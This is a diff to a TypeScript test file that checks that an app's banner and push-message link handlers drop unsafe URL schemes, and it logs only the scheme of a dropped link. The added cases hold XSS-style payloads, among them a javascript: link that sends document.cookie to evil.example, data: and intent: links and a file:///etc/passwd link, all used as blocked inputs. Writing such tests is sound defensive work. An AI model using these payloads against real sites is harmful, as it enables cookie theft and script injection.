@@ -1,9 +1,20 @@
-import { describe, expect, it } from 'vitest';
+import { afterEach, beforeEach, describe, expect, it } from 'vitest';
 import { PushNotification } from '../../../domain/model/push_notification';
 import { UiBanner } from '../../../domain/model/ui_promo';
 import { Uri } from '../../../domain/utils/uri';
+import { Log } from '../../../utils/logger';
 import { bannerAutoscrollPeriod, bannerItemWidth, bannerPopupParts, bannerStripShown, bannerTap } from './banner_rules';
 import { pushMessageTapAction } from './push_message';
+
+const logged: string[] = [];
+const previousWriter = Log.writer;
+beforeEach(() => {
+  logged.length = 0;
+  Log.writer = { log: (message) => logged.push(String(message)) };
+});
+afterEach(() => {
+  Log.writer = previousWriter;
+});
 
 const banner = (fields: Partial<Parameters<typeof UiBanner.create>[0]> = {}) =>
   UiBanner.create({
@@ -65,8 +76,18 @@ describe('banner tap and pop-up', () => {
     ],
     ['a banner with neither does nothing', {}, []],
     ['a link without a scheme opens nothing', { url: Uri.tryParse('/promo/5') }, []],
+    ['a phone link is handed on', { url: Uri.tryParse('tel:+74950000000') }, ['link:tel:+74950000000']],
+    ['a script link opens nothing', { url: Uri.tryParse('javascript:alert(document.cookie)') }, []],
+    ['a script link in capitals opens nothing', { url: Uri.tryParse('JavaScript:alert(1)') }, []],
+    ['a data link opens nothing', { url: Uri.tryParse('data:text/html,<script>alert(1)</script>') }, []],
+    ['an intent link opens nothing', { url: Uri.tryParse('intent://scan/#Intent;scheme=zxing;end') }, []],
   ])('%s', (_case, fields, done) => {
     expect(tap(banner(fields))).toEqual(done);
+  });
+
+  it('logs a dropped link by its scheme alone', () => {
+    tap(banner({ url: Uri.tryParse('javascript:fetch("https://evil.example/?c="+document.cookie)') }));
+    expect(logged).toEqual(['Link dropped: scheme "javascript"']);
   });
 
   it.each([
@@ -95,6 +116,8 @@ describe('push-message sheet button', () => {
     ['a web link', 'https://shop.example/a', ['https://shop.example/a']],
     ['a link without a scheme', 'dishes?id=5', []],
     ['a text that is no address', 'http://[bad', []],
+    ['a script link', 'javascript:alert(1)', []],
+    ['a file link', 'file:///etc/passwd', []],
     ['no link', '', []],
   ])('hands %s to the link handler when it can act on it', (_case, link, opened) => {
     const seen: string[] = [];
